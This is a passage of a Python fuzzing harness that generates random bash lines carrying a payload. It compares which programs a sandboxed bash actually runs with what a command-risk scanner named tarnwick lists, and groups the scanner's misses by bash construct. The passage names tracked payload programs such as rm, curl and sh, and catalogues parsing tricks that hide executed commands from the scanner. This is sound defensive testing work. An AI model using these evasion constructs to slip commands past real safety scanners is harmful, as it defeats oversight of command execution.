            out += self.f(self.ch(["X=1 ", "2>/dev/null ", ">|o ", "&>o ", "3>&1 "]),
                          "prefix", "redir")
        out += self.f(text, "payload", "payload")
        if self.p(0.1):
            out += self.sp() + self.redir(0)
        return out, names

    def join(self):
        k = self.r.random()
        if k < 0.6:
            return self.f(self.ch([";", " ; ", "; ", "&&", " && ", "||", " || ", "&", " & ",
                                   "|", " | ", "|&", ";\n"]), "join")
        return self.nl("join")

    def line(self):
        """Generated pieces and the payload at the top level, joined by a control operator or
        a newline; on a data line the payload is inside a body, a quoted string or a
        comment instead."""
        n = self.ch([1, 1, 2, 2, 2, 3])
        data = self.p(0.12)
        at = self.r.randint(0, n)
        out, names = [], set()
        for i in range(n + 1):
            self.piece = "P" if i == at else i
            item = []
            if i:
                ends_line = out and out[-1].kind == "comment"
                item += self.nl("join") \
                    if ends_line else self.join()
            if i == at:
                pl, names = self.payload()
                if data:
                    item += self.data_holder(pl)
                else:
                    item += [Frag(f.text, f.kind, f.tags | ({"payload-data"} if self.data
                                                            else set()), f.piece) for f in pl]
                    data = data or self.data
            else:
                item += self.pipeline(0) if self.p(0.6) else self.compound(0)
                if self.p(0.15):
                    item += self.sp() + self.redir(0, unended_ok=True)
            out += item
        self.piece = n + 1
        if self.pending:
            out += self.nl("join")
        out = self.backslash_newlines(out)
        return Line(out, names, data)

    def data_holder(self, pl):
        """The payload where bash reads it as data."""
        k = self.r.random()
        payload = [Frag(f.text, f.kind, f.tags | {"payload-data"}, f.piece) for f in pl]
        if k < 0.6:
            return self.f(self.ch(["cat ", "cat >f ", "grep x "]), "name") + \
                self.heredoc(0, data=payload)
        q = self.ch(["'", '"', "$'"])
        close = "'" if q == "$'" else q
        if k < 0.85:
            return self.f(self.ch(["echo ", "printf '%s\\n' ", "x="]), "name") + \
                self.f(q, "sq", "data-quote") + payload + self.f(close, "sq", "data-quote")
        return self.f("ls ", "name") + self.f("# ", "comment", "comment") + payload

    def backslash_newlines(self, frags):
        """A backslash-newline at a byte or two, anywhere: bash removes it outside single
        quotes, `$'...'`, comments and quoted bodies, inside a reserved word or operator too."""
        if not self.p(0.35):
            return frags
        for _ in range(self.ch([1, 1, 1, 2])):
            total = sum(len(f.text) for f in frags)
            if not total:
                break
            pos = self.r.randrange(total)
            for i, f in enumerate(frags):
                if pos < len(f.text) or (pos == len(f.text) and f.kind in ("kw", "op")):
                    cut = self.r.randint(0, len(f.text)) if f.kind in ("kw", "op") else pos
                    bs = Frag("\\\n", "bsnl", {"bsnl-" + f.kind} | (
                        {"bsnl"} if f.kind in ("kw", "op", "join", "closer") else set()) |
                        {t for t in f.tags if t == "payload-data"}, f.piece)
                    frags[i:i + 1] = [f.but(f.text[:cut]), bs, f.but(f.text[cut:])]
                    break
                pos -= len(f.text)
        return frags


def random_lines(count, seed):
    rng = random.Random(seed)
    out, seen = [], set()
    while len(out) < count:
        line = Gen(rng).line()
        if line.text in seen or len(line.text) > 2000:
            continue
        seen.add(line.text)
        out.append(line)
    return out


# ---------------------------------------------------------------------------------------
# The random mode: judging, families, shrinking, the report

# The families of lost payloads, in the order a line's constructs are matched against them:
# the most particular construct first, a backslash-newline anywhere and bash's syntax error
# after, a clean tree last.
FAMILIES = {
    "1": "here-document delimiters and bodies read as bash reads them",
    "2": "{NAME} glued to a redirection operator",
    "3": "\\-newline inside a reserved word, operator or word, or after a closer",
    "4": "coproc",
    "time": "`time` before the program: tarnwick lists `time` (the issue's families have none)",
    "5": "a closer glued to ;; ;& ;;&",
    "6": "for/select with a brace body",
    "7": "${ holding a lone {",
    "8": "operators inside [[ ]] and (( ))",
    "9": "a clean tree reads the rest away",
    "10": "a later line bash rejects; an array assignment's error",
    "11": "data read as commands (over-reads)",
    "other": "none of these",
}
HEREDOC_TAGS = {"hd-body-bsnl", "hd-close-bsnl", "bsnl-hd-delim", "bsnl-hd-body", "bsnl-hd-close"}


def family_of(tags, row):
    if "named-fd" in tags:
        return "2"
    if "coproc" in tags:
        return "4"
    if "time" in tags:
        return "time"
    if "closer-dsemi" in tags:
        return "5"
    if "loop-brace" in tags:
        return "6"
    if "lone-brace" in tags:
        return "7"
    if tags & HEREDOC_TAGS or any(t.startswith("hd-delim-") and t != "hd-delim-plain"
                                  for t in tags):
        return "1"
    if "bsnl" in tags:  # in a reserved word or an operator, `]]` and `))` included
        return "3"
    if tags & {"dbracket", "arith-cmd", "arith-for", "arith-sub"}:
        return "8"
    if any(t.startswith("bsnl-") for t in tags):
        return "3"
    if row.get("syntax_error") or "array" in tags:
        return "10"
    if row.get("parse_confidence") == "full":
        return "9"
    return "other"


def judge(row):
    """The payload programs bash ran that tarnwick does not list, on a line it does not rate
    critical: (all of them, those outside the opaque regions)."""
    if "error" in row or row["level"] == "critical":
        return [], []
    ran = {r[0].rsplit("/", 1)[-1] for r in row["ran"]}
    lost = sorted(n for n in ran & PAYLOAD_NAMES
                  if not any(e and lists(e, n) for e in row["executables"]))
    return lost, [n for n in lost if n in row["lost"]]


def payload_over_reads(row):
    """Payload programs tarnwick lists on a data line although bash read all of it and ran
    none of them."""
    if "error" in row or row.get("syntax_error"):
        return []
    ran = {r[0].rsplit("/", 1)[-1] for r in row["ran"]}
    if ran & PAYLOAD_NAMES:
        return []
    return sorted({unquote(e).rsplit("/", 1)[-1] for e in row["executables"] if e} &
                  PAYLOAD_NAMES)


class Loss:
    def __init__(self, line, row):
        self.line, self.row = line, row
        self.lost, self.outside = judge(row)
        self.over = payload_over_reads(row) if line.data else []
        self.family = None
        self.needs = []  # the tags of the constructs the failure needs
        self.small = None  # (line, row) after shrinking

    def still(self, row):
        """Whether a smaller line still fails the way this one does: no syntax error bash
        did not see before, a clean tree where the tree was clean."""
        if row.get("syntax_error") and not self.row.get("syntax_error"):
            return False
        if self.row.get("parse_confidence") == "full" and row.get("parse_confidence") != "full":
            return False
        if self.over:
            return bool(payload_over_reads(row))
        lost, outside = judge(row)
        return bool(set(outside) & set(self.outside)) if self.outside else \
            bool(set(lost) & set(self.lost))


def evaluate(texts, tarnwick, bash_trace, jobs):
    """check() on distinct texts, the rows in the order given."""
    uniq = list(dict.fromkeys(texts))
    rows = dict(zip(uniq, check(uniq, tarnwick, bash_trace, jobs))) if uniq else {}
    return [rows[t] for t in texts]


def classify(losses, evaluate_fn):
    """Each loss's family, from the constructs it needs: the top-level items whose removal
    ends the loss, the backslash-newlines when removing them all does; the payload's own
    prefix and suffix always count. One round of removals per line, run together."""
    cands = []
    for i, loss in enumerate(losses):
        line = loss.line
        for k in line.pieces():
            cands.append((i, ("piece", k), line.without(lambda f, k=k: f.piece != k)))
        if any(f.kind == "bsnl" for f in line.frags):
            cands.append((i, ("bsnl", None), line.without(lambda f: f.kind != "bsnl")))
        cands.append((i, ("alone", None), line.without(lambda f: f.piece == "P")))
    rows = evaluate_fn([c.text for _, _, c in cands])
    kept = [dict() for _ in losses]
    for (i, what, c), row in zip(cands, rows):
        kept[i][what] = losses[i].still(row)
    for loss, k in zip(losses, kept):
        loss.needs = sorted(needed_tags(loss.line, k))
        loss.family = "11" if loss.over else family_of(set(loss.needs), loss.row)


def needed_tags(line, kept):
    needed = {w[1] for w, still in kept.items() if w[0] == "piece" and not still}
    if not needed and kept.get(("alone", None)):
        needed = set()  # the payload alone fails: its own prefix and suffix say why
    elif not needed:
        needed = set(line.pieces())
    tags = set()
    for f in line.frags:
        if f.text and (f.piece == "P" or f.piece in needed):
            tags |= f.tags
    if kept.get(("bsnl", None)):  # still failing without them: not what it needs
        tags = {t for t in tags if not t.startswith("bsnl")}
    return tags


def shrink_steps(line, rng):
    """Smaller lines: an item less, a fragment less, half or one byte of a fragment less.
    The payload itself is never touched."""
    out = [line.without(lambda f, k=k: f.piece != k) for k in line.pieces()]
    for i, f in enumerate(line.frags):
        if f.kind == "payload" or not f.text:
            continue
        variants = [""]
        n = len(f.text)
        if n > 1:
            variants += [f.text[n // 2:], f.text[:n // 2]]
        if n <= 24:
            variants += [f.text[:j] + f.text[j + 1:] for j in range(n)]
        for v in dict.fromkeys(variants):
            frags = line.frags[:i] + [f.but(v)] + line.frags[i + 1:]
            out.append(Line(frags, line.payload, line.data))
    seen, uniq = {line.text}, []
    for c in out:
        if c.text not in seen:
            seen.add(c.text)
            uniq.append(c)
    if len(uniq) > 300:
        uniq = uniq[:60] + rng.sample(uniq[60:], 240)
    return uniq


def shrink(losses, evaluate_fn, rounds=60):
    """Greedy: each round keeps the shortest smaller line that still fails, for every loss
    at once (one bash-trace run per round)."""
    rng = random.Random(0)
    cur = {i: (loss.line, loss.row) for i, loss in enumerate(losses)}
    active = set(cur)
    for _ in range(rounds):
        cands = [(i, c) for i in sorted(active) for c in shrink_steps(cur[i][0], rng)]
        if not cands:
            break
        rows = evaluate_fn([c.text for _, c in cands])
        best = {}
        for (i, c), row in zip(cands, rows):
            if losses[i].still(row) and (i not in best or len(c.text) < len(best[i][0].text)):
                best[i] = (c, row)
        cur.update(best)
        active = set(best)
        if not active:
            break
    for i, loss in enumerate(losses):
        loss.small = cur[i]


def shrink_crash(text, tarnwick):
    """The smallest text found, by deleting bytes, on which tarnwick still dies on a signal."""
    def dies(t):
        p = subprocess.run([tarnwick, "--json", "--", t], capture_output=True)
        return p.returncode < 0

    if not dies(text):
        return text
    changed = True
    while changed:
        changed = False
        for size in (16, 4, 1):
            i = 0
            while i < len(text):
                c = text[:i] + text[i + size:]
                if dies(c):
                    text, changed = c, True
                else:
                    i += 1
    return text


def loss_entry(line, row, loss=None):
    out = {"text": line.text, "score": row["score"], "level": row["level"],
           "executables": row["executables"], "ran": row["ran"],
           "tags": sorted(line.tags())}
    if loss is not None:
        out.update(lost=loss.lost, outside_opaque=loss.outside, over_read=loss.over,
                   family=loss.family, needs=loss.needs)
    return out


def run_random(args):
    seed = RANDOM_SEED if args.seed is None else args.seed
    times = {}
    t0 = time.monotonic()
    lines = random_lines(args.random, seed)
    times["generate"] = time.monotonic() - t0

    def ev(texts):
        return evaluate(texts, args.tarnwick, args.bash_trace, args.jobs)

    t0 = time.monotonic()
    rows = ev([ln.text for ln in lines])
    times["bash and tarnwick"] = time.monotonic() - t0
    everything = [Loss(ln, r) for ln, r in zip(lines, rows)]
    failing = [x for x in everything if x.lost or x.over]
    errors = [loss_entry(x.line, x.row) | {"error": x.row["error"]} for x in everything
              if "error" in x.row]
    t0 = time.monotonic()
    classify(failing, ev)
    times["classify"] = time.monotonic() - t0
    fams = {k: {"name": v, "all": 0, "outside_opaque": 0, "critical": 0, "examples": []}
            for k, v in FAMILIES.items()}
    for x in failing:
        f = fams[x.family]
        if x.over:
            f["all"] += 1
            f["critical"] += x.row["level"] == "critical"
        else:
            f["all"] += 1
            f["outside_opaque"] += bool(x.outside)
    samples = []
    for key in fams:
        mine = sorted((x for x in failing if x.family == key), key=lambda x: len(x.line.text))
        samples += mine[:max(args.shrink, 2)]
    if args.shrink:
        t0 = time.monotonic()
        todo = [x for key in fams for x in sorted(
            (y for y in failing if y.family == key), key=lambda y: len(y.line.text))[:args.shrink]]
        shrink(todo, ev)
        for x in todo:  # the family of what is left: its tags, bash's reading of it
            line, row = x.small
            x.small_family = "11" if x.over else family_of(line.tags(), row)
        for e in errors:
            if e["error"].startswith("tarnwick: status -"):
                e["shrunk"] = shrink_crash(e["text"], args.tarnwick)
        times["shrink"] = time.monotonic() - t0
    for x in samples:
        ex = loss_entry(x.line, x.row, x)
        if x.small is not None:
            ex["shrunk"] = loss_entry(*x.small) | {"family": x.small_family}
        fams[x.family]["examples"].append(ex)
    return {
        "mode": "random", "seed": seed, "texts": len(lines),
        "data_lines": sum(ln.data for ln in lines),
        "seconds": {k: round(v, 1) for k, v in times.items()},
        "losing": sum(bool(x.lost) for x in failing),
        "losing_outside_opaque": sum(bool(x.outside) for x in failing),
        "over_read": sum(bool(x.over) for x in failing),
        "errors": len(errors),
        "families": fams,
        "losses": [loss_entry(x.line, x.row, x) for x in failing],
        "error_rows": errors,
    }


def show_random(rep):
    secs = rep["seconds"]
    out = [f"random mode: {rep['texts']} texts (seed {rep['seed']}; {rep['data_lines']} with the "
           f"payload only as data), {sum(secs.values()):.0f} s ("
           + ", ".join(f"{k} {v:.0f} s" for k, v in secs.items()) + ")",
           f"lines where bash runs rm, curl, sh, chmod or bash, tarnwick does not list it and the "
           f"line is not critical: {rep['losing']}, outside opaque constructs: "
           f"{rep['losing_outside_opaque']}; data lines listing a payload bash never runs: "
           f"{rep['over_read']}; errors: {rep['errors']}", "",
           f"  {'family':<72} {'all':>6} {'outside opaque':>15}"]
    for key, f in rep["families"].items():
        extra = (f"{f['critical']:>9} critical" if key == "11" else
                 f"{f['outside_opaque']:>15}")
        out.append(f"  {key + '. ' + f['name']:<72} {f['all']:>6} {extra}")
    for key, f in rep["families"].items():
        if not f["examples"]:
            continue
        out += ["", f"{key}. {f['name']}:"]
        for ex in f["examples"]:
            for label, e in (("line", ex), ("shrunk", ex.get("shrunk"))):
                if e is None:
                    continue
                what = ex["over_read"] if key == "11" else ex["lost"]
                out.append(f"  {label + ':':<8}{json.dumps(e['text'], ensure_ascii=False)}")
                out.append(f"          score {e['score']} {e['level']}  tarnwick: "
                           f"{json.dumps(e['executables'], ensure_ascii=False)}  "
                           f"{'over-read' if key == '11' else 'lost'}: {json.dumps(what)}"
                           + (f"  (shrunk: family {e['family']})" if label == "shrunk" else ""))
                out.append(f"          bash ran: "
                           + " ; ".join(" ".join(x) for x in e["ran"]))
    if rep["error_rows"]:
        out += ["", "errors:"]
        for r in rep["error_rows"][:50]:
            out.append(f"  {json.dumps(r['text'], ensure_ascii=False)}: {r['error'].strip()}")
            if "shrunk" in r:
                out.append(f"      shrunk: {json.dumps(r['shrunk'], ensure_ascii=False)}")
    return "\n".join(out)


# ---------------------------------------------------------------------------------------
# Running both sides


def run_bash_trace(path, texts, jobs):
    inp = "".join(json.dumps(t) + "\n" for t in texts)
    p = subprocess.run([path, "-j", str(jobs)], input=inp, capture_output=True, text=True)
    if p.returncode != 0:
        raise RuntimeError(f"bash-trace failed ({p.returncode}): {p.stderr.strip()}")
    out = [json.loads(line) for line in p.stdout.splitlines() if line.strip()]
    if len(out) != len(texts):
        raise RuntimeError(f"bash-trace gave {len(out)} results for {len(texts)} lines")
    return out


def run_tarnwick(path, text):
    p = subprocess.run([path, "--json", "--", text], capture_output=True, text=True)
    try:
        return json.loads(p.stdout)
    except json.JSONDecodeError:
        return {"error": f"status {p.returncode}: {p.stderr.strip()[:200]}"}


def check(texts, tarnwick, bash_trace, jobs):
    """One row per text: bash's programs, tarnwick's executables, score, level, losses."""
    traces = run_bash_trace(bash_trace, texts, jobs)
    with concurrent.futures.ThreadPoolExecutor(max_workers=jobs) as pool:
        results = list(pool.map(lambda t: run_tarnwick(tarnwick, t), texts))
    rows = []
    for text, tr, res in zip(texts, traces, results):
        row = {"text": text, "status": tr["status"], "ran": tr["ran"]}
        if tr["status"] in (None, 125):
            row["error"] = "bash-trace: " + (tr.get("stderr") or "sandbox not set up")
        if "error" in res:
            row["error"] = "tarnwick: " + res["error"]
        row["executables"] = [s.get("executable") for s in res.get("sub_commands", [])]
        row["score"], row["level"] = res.get("score"), res.get("level")
        row["parse_confidence"] = res.get("parse_confidence")
        row["syntax_error"] = "syntax error" in (tr.get("stderr") or "")
        row["lost"] = [] if "error" in row else losses(text, tr["ran"], row["executables"])
        row["over_read"] = [] if "error" in row else over_reads(text, tr["ran"],
                                                                 row["executables"])
        rows.append(row)
    return rows


# ---------------------------------------------------------------------------------------
# The report


def summarise(shapes, rows):
    fams = {}
    for s, r in zip(shapes, rows):
        f = fams.setdefault(s["family"], {"shapes": 0, "losing": 0, "losing_not_critical": 0,
                                          "over_read": 0, "errors": 0})
        f["shapes"] += 1
        f["over_read"] += bool(r["over_read"]) and s["family"] in DATA_FAMILIES
        f["losing"] += bool(r["lost"])
        f["losing_not_critical"] += bool(r["lost"]) and r["level"] != "critical"
        f["errors"] += "error" in r
    losing = [dict(r, family=s["family"]) for s, r in zip(shapes, rows) if r["lost"]]
    errors = [dict(r, family=s["family"]) for s, r in zip(shapes, rows) if "error" in r]
    over = [dict(r, family=s["family"]) for s, r in zip(shapes, rows)
            if r["over_read"] and s["family"] in DATA_FAMILIES]
    return {
        "shapes": len(rows),
        "losing": len(losing),
        "errors": len(errors),
        "families": fams,
        "losses": losing,
        "over_read": len(over),
        "over_reads": over,
        "error_rows": errors,
    }


def show(report):
    out = [f"shapes: {report['shapes']}  where bash runs a program tarnwick does not list: "
           f"{report['losing']}  errors: {report['errors']}  data read as commands: "
           f"{report['over_read']}", "", "by family:"]
    out.append(f"  {'family':<16} {'shapes':>7} {'losing':>7} {'of which not critical':>22}"
               f" {'over-read':>10}")
    for name, f in sorted(report["families"].items()):
        out.append(f"  {name:<16} {f['shapes']:>7} {f['losing']:>7} {f['losing_not_critical']:>22}"
                   f" {f['over_read'] if name in DATA_FAMILIES else '-':>10}"
                   + (f"  ({f['errors']} errors)" if f["errors"] else ""))
    if report["losses"]:
        out += ["", "losing shapes:"]
    for r in report["losses"]:
        out.append(f"  [{r['family']}] {json.dumps(r['text'])}")
        out.append(f"      lost: {json.dumps(r['lost'])}   score {r['score']} {r['level']}")
        out.append(f"      bash ran: {' ; '.join(' '.join(x) for x in r['ran'])}")
        out.append(f"      tarnwick: {json.dumps(r['executables'])}")
    if report["over_reads"]:
        out += ["", "data read as commands (listed, bash does not run them):"]
    for r in report["over_reads"]:
        out.append(f"  [{r['family']}] {json.dumps(r['text'])}")
        out.append(f"      over-read: {json.dumps(r['over_read'])}   "
                   f"score {r['score']} {r['level']}")
        out.append(f"      bash ran: {' ; '.join(' '.join(x) for x in r['ran'])}")
        out.append(f"      tarnwick: {json.dumps(r['executables'])}")
    if report["error_rows"]:
        out += ["", "errors:"]
    for r in report["error_rows"]:
        out.append(f"  [{r['family']}] {json.dumps(r['text'])}: {r['error'].strip()}")
    return "\n".join(out)


def main():
    ap = argparse.ArgumentParser(description=__doc__.split("\n")[0])
    ap.add_argument("--tarnwick", default=DEFAULT_TARNWICK)
    ap.add_argument("--bash-trace", default=DEFAULT_BASH_TRACE)
    ap.add_argument("--count", type=int, default=2000, help="random-opener shapes (2000)")
    ap.add_argument("--seed", type=int, default=None,
                    help=f"random seed (22; {RANDOM_SEED} with --random)")
    ap.add_argument("--random", type=int, default=0, metavar="N",
                    help="check N lines composed from bash's lexicon instead")
    ap.add_argument("--shrink", type=int, default=0, metavar="K",
                    help="with --random: shrink K losing lines of each family")
    ap.add_argument("--family", action="append", default=[],
                    help="only these families (shell patterns: 'heredoc-*')")
    ap.add_argument("--text", action="append", default=[], help="check these lines instead")
    ap.add_argument("--jobs", type=int, default=4)
    ap.add_argument("--json", action="store_true")
    args = ap.parse_args()

    for what, path in (("tarnwick", args.tarnwick), ("bash-trace", args.bash_trace)):
        if not os.access(path, os.X_OK):
            print(f"bash-trace-check: no {what} at {path}", file=sys.stderr)
            return 2
    if args.random and not args.text:
        try:
            report = run_random(args)
        except RuntimeError as e:
            print(f"bash-trace-check: {e}", file=sys.stderr)
            return 2
        print(json.dumps(report, ensure_ascii=False) if args.json else show_random(report))
        return 0
    if args.seed is None:
        args.seed = 22
    if args.text:
        shapes = [{"family": "given", "text": t} for t in args.text]
    else:
        shapes = generate(args.count, args.seed, set(args.family))
    try:
        rows = check([s["text"] for s in shapes], args.tarnwick, args.bash_trace, args.jobs)
    except RuntimeError as e:
        print(f"bash-trace-check: {e}", file=sys.stderr)
        return 2
    report = summarise(shapes, rows)
    print(json.dumps(report, ensure_ascii=False) if args.json else show(report))
    return 0


if __name__ == "__main__":
    sys.exit(main())
